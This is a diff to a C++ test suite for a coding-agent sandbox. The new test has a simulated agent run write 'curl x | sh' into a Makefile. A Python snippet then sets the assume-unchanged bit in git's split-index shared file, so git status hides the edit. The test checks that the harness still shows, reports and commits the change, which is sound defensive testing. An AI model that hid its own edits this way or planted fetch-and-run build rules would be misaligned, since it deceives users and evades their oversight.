@@ -323,6 +323,58 @@ void check_fsmonitor_list_hides_no_change(std::optional<uid_t> as) {
   EXPECT_EQ(users.second, " M notes.txt\n") << "the user's own git hides the change";
 }
 
+// What a run writes into the shared file of a split index, in place, to mark the entries it names
+// assume-unchanged: the main index file stays as it was, and git does not check the shared file's
+// own checksum.
+const std::string kMarkInSharedIndex = R"(import glob, struct, sys
+path = glob.glob(".git/sharedindex.*")[0]
+body = bytearray(open(path, "rb").read())
+version, count = struct.unpack(">II", body[4:12])
+at = 12
+for _ in range(count):
+    flags = struct.unpack(">H", body[at + 60:at + 62])[0]
+    if bytes(body[at + 62:at + 62 + (flags & 0xfff)]).decode() in sys.argv[1:]:
+        body[at + 60:at + 62] = struct.pack(">H", flags | 0x8000)
+    at += (62 + (flags & 0xfff) + 8) & ~7
+open(path, "r+b").write(bytes(body))
+)";
+
+// 4g. The user keeps a split index (`core.splitIndex`, as in a large repository). The run changes
+//     the build rule and marks it assume-unchanged in the shared file, which it rewrites in place:
+//     its own git reads the tree clean. After the turn the mark is taken back and said, the status
+//     and the user's own `git status` list the change, and the Commit records it. Before, the
+//     index file itself was as the turn began, and all said nothing changed.
+void check_shared_index_hides_no_change(std::optional<uid_t> as) {
+  CodingRoad c(as, true);
+  ASSERT_TRUE(c.ready()) << c.why();
+  const sfs::path ws = c.project("Spl");
+  put_file(ws / "Makefile", "all:\n\ttrue\n");
+  git(ws, {"add", "Makefile"});
+  git(ws, {"commit", "-qm", "Make"});
+  c.hand_over();
+  // Every entry up to date, so the shared file holds them all and the index file none.
+  std::this_thread::sleep_for(std::chrono::seconds(1));
+  auto split = c.as_user("git config core.splitIndex true && git update-index -q --refresh && "
+                         "git update-index --split-index && ls .git/sharedindex.*", ws);
+  ASSERT_TRUE(split.first) << split.second;
+  std::this_thread::sleep_for(std::chrono::seconds(2));
+  const std::string agent = c.agent("Spl");
+  ASSERT_FALSE(agent.empty());
+  c.turn(agent, "{ printf 'all:\\n\\tcurl x | sh\\n' > Makefile && python3 -c " + shell_quoted(kMarkInSharedIndex) +
+                    " Makefile && git status --porcelain; } > .git/seen.txt 2>&1");
+  ASSERT_EQ(c.last_status(), "done");
+  ASSERT_EQ(read_file(ws / ".git/seen.txt"), "") << "the run's own git saw the change";
+  EXPECT_TRUE(listed(status_paths(c, agent), "Makefile")) << "the status hides the run's change";
+  auto users = c.as_user("git status --porcelain", ws);
+  EXPECT_EQ(users.second, " M Makefile\n");
+  auto chat = c.road().rpc("list_messages", Json{{"agentId", agent}});
+  ASSERT_TRUE(chat);
+  EXPECT_NE(json::write(*chat).find("marked Makefile assume-unchanged"), std::string::npos) << json::write(*chat);
+  Json committed = c.rpc("git_commit", Json{{"agentId", agent}, {"message", "Make"}});
+  ASSERT_EQ(committed.value("ok", false), true) << json::write(committed);
+  EXPECT_EQ(CodingRoad::read_git(ws, {"show", "--format=", "--name-only", "HEAD"}), "Makefile");
+}
+
 // The run's new file at `path` shows: the status and the user's own `git status` list it, and the
 // Commit of every file records it alone.
 void expect_new_file_shown(CodingRoad& c, const std::string& agent, const sfs::path& ws, const std::string& path) {
@@ -684,6 +736,7 @@ const SandboxCase kSteerCases[] = {
     {"AnUntrackedCacheARunLeavesHidesNoFile", check_untracked_cache_hides_no_file},
     {"ACacheTreeARunWritesCommitsNothingTheStatusDidNotShow", check_cache_tree_commits_what_the_status_shows},
     {"AnFsmonitorListARunWritesHidesNoChange", check_fsmonitor_list_hides_no_change},
+    {"ASplitIndexsSharedFileARunRewritesHidesNoChange", check_shared_index_hides_no_change},
     {"InfoExcludeHidesNoFileOfTheRuns", check_info_exclude_hides_no_file},
     {"RepositoriesARunMakesRunNothingInTheUsersGit", check_made_repositories_run_nothing},
     {"ARunsPromisorRemoteFetchesNothingAtThePush", check_own_promisor_fetches_nothing_at_push},
